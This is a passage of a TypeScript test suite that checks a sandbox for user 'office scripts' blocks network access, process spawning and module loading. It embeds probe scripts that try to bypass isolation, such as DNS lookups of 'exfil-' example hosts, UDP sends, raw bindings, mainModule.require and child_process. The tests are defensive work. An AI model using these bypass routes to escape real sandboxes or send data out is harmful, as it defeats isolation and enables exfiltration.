    const http = await import('node:http');
    await attempt('http', () => new Promise((ok, bad) => http.get(${JSON.stringify(url)}, ok).on('error', bad)));
    const net = await import('node:net');
    await attempt('net', () => new Promise((ok, bad) => net.connect(${JSON.stringify(Number(new URL(url).port))}, '127.0.0.1', ok).on('error', bad)));
    const interfaces = Object.keys((await import('node:os')).networkInterfaces());
    return { tries, interfaces };`;

  it.each([
    ['in its own network namespace and with the network modules cut', undefined],
    ['with the network modules cut where no namespace is at hand', null],
  ])('reaches no loopback server %s', async (_how, unshare) => {
    const server = await startUpdateFeedFake({ feed: { version: '1' } });
    try {
      const out = await runOfficeScript({ runner, unshare }, job(reachOut(server.url)));
      const { tries } = JSON.parse(out.result!) as { tries: Record<string, string> };
      expect(Object.keys(tries)).toEqual(['fetch', 'http', 'net']);
      for (const outcome of Object.values(tries)) expect(outcome).not.toBe('tới được');
      expect(server.hits).toBe(0);
    } finally {
      await server.stop();
    }
  });

  /** Every way to a network module from a script, each answering with its outcome. */
  const everyWay = (port: number) => `
    const tries = {};
    const attempt = async (name, fn) => {
      try {
        await Promise.race([fn(), new Promise((ok, bad) => setTimeout(() => bad(new Error('no answer')), 1500))]);
        tries[name] = 'chạy được';
      } catch (e) { tries[name] = String(e.code || e.message); }
    };
    const dnsOf = (dns, name) => { const r = new dns.Resolver(); r.setServers(['127.0.0.1:${port}']); return new Promise((ok, bad) => r.resolve4(name, (e, a) => (e ? bad(e) : ok(a)))); };
    await attempt('mainModule dns', () => dnsOf(process.mainModule.require('dns'), 'exfil-a.example.com'));
    await attempt('import dns Resolver', async () => dnsOf(await import('node:dns'), 'exfil-b.example.com'));
    await attempt('dns/promises Resolver', async () => { const r = new (await import('node:dns/promises')).Resolver(); r.setServers(['127.0.0.1:${port}']); return r.resolve4('exfil-c.example.com'); });
    await attempt('dns reverse', async () => { const dns = await import('node:dns'); dns.setServers(['127.0.0.1:${port}']); return new Promise((ok, bad) => dns.reverse('10.9.8.7', (e, a) => (e ? bad(e) : ok(a)))); });
    await attempt('createRequire', async () => (await import('node:module')).createRequire('/x.js')('dns'));
    await attempt('binding', () => process.binding('udp_wrap'));
    await attempt('mainModule net', () => new Promise((ok, bad) => process.mainModule.require('net').connect(${port}, '127.0.0.1', ok).on('error', bad)));
    const net = await import('node:net');
    const dgram = await import('node:dgram');
    await attempt('net Socket', () => new Promise((ok, bad) => new net.Socket().connect(${port}, '127.0.0.1', ok).on('error', bad)));
    await attempt('dgram Socket', () => new Promise((ok, bad) => new dgram.Socket('udp4').send('exfil-d', ${port}, '127.0.0.1', (e) => (e ? bad(e) : ok()))));
    await attempt('dgram createSocket', () => new Promise((ok, bad) => dgram.createSocket('udp4').send('exfil-e', ${port}, '127.0.0.1', (e) => (e ? bad(e) : ok()))));
    await attempt('child_process', async () => (await import('node:child_process')).execFileSync('/bin/true'));
    await attempt('mainModule child_process', () => process.mainModule.require('child_process').execFileSync('/bin/true'));
    return tries;`;

  it.each([
    ['in its own network namespace', undefined],
    ['where no namespace is at hand', null],
  ])('refuses every way to the network %s, saying why, and a listener on 127.0.0.1 receives nothing', async (_how, unshare) => {
    const listener = createSocket('udp4');
    const received: Buffer[] = [];
    listener.on('message', (m) => received.push(m));
    await new Promise<void>((ready) => listener.bind(0, '127.0.0.1', ready));
    try {
      const out = await runOfficeScript({ runner, unshare }, job(everyWay(listener.address().port)));
      expect(out.error).toBeUndefined();
      const tries = JSON.parse(out.result!) as Record<string, string>;
      const network = 'Code văn phòng không được dùng mạng (không có kết nối ra ngoài).';
      const loader = expect.stringMatching(/^Code văn phòng không được tự nạp module/);
      expect(tries).toEqual({
        'mainModule dns': loader,
        'import dns Resolver': network,
        'dns/promises Resolver': network,
        'dns reverse': network,
        createRequire: loader,
        binding: loader,
        'mainModule net': loader,
        'net Socket': network,
        'dgram Socket': network,
        'dgram createSocket': network,
        child_process: 'Code văn phòng không được chạy chương trình khác.',
        'mainModule child_process': loader,
      });
      // A packet on its way would arrive well within the script's own run.
      expect(received).toEqual([]);
    } finally {
      listener.close();
    }
  }, 60_000);

  it.runIf(networkIsolator() !== null)('has no network interface inside its namespace', async () => {
    const out = await runOfficeScript({ runner }, job('return Object.keys((await import("node:os")).networkInterfaces());'));
    expect(JSON.parse(out.result!)).toEqual([]);
  });

  // Tests run as root here; a person runs the application as an ordinary user, who gets the namespace through a
  // user namespace ("-r").
  const asRoot = process.getuid?.() === 0 && existsSync('/usr/bin/setpriv') && networkIsolator() !== null;
  it.runIf(asRoot)('gives an ordinary user the same namespace', () => {
    const own = join(dir, 'nobody');
    mkdirSync(own, { recursive: true });
    chmodSync(dir, 0o755);
    chmodSync(own, 0o777);
    const copy = join(dir, 'runner-copy.cjs');
    copyFileSync(runner, copy);
    chmodSync(copy, 0o644);
    const args = ['--reuid=65534', '--regid=65534', '--clear-groups', networkIsolator()!, '-rn', process.execPath, ...runtimeArgs(copy, { read: [own], write: [own] })];
    const code = 'return { interfaces: Object.keys((await import("node:os")).networkInterfaces()), uid: process.getuid() };';
    const run = spawnSync('/usr/bin/setpriv', args, { cwd: own, input: JSON.stringify({ code, cwd: own, timeoutMs: 10_000 }), encoding: 'utf8', env: { LANG: 'C.UTF-8' } });
    expect(run.stderr).toBe('');
    expect(JSON.parse(JSON.parse(run.stdout).result)).toEqual({ interfaces: [], uid: 0 });
  });
});
